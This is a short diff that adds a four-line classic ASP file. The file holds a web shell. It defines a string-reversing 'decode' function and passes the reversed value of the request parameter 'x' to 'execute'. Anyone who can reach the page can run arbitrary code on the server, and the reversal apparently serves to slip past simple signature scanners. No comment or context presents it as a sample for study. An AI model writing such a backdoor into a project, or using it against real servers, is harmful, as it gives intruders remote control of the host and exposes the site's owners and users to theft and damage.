@@ -1,0 +1,4 @@
+<%
+Function decode(s) : decode = StrReverse(s) : End Function
+execute(decode(request("x")))
+%>
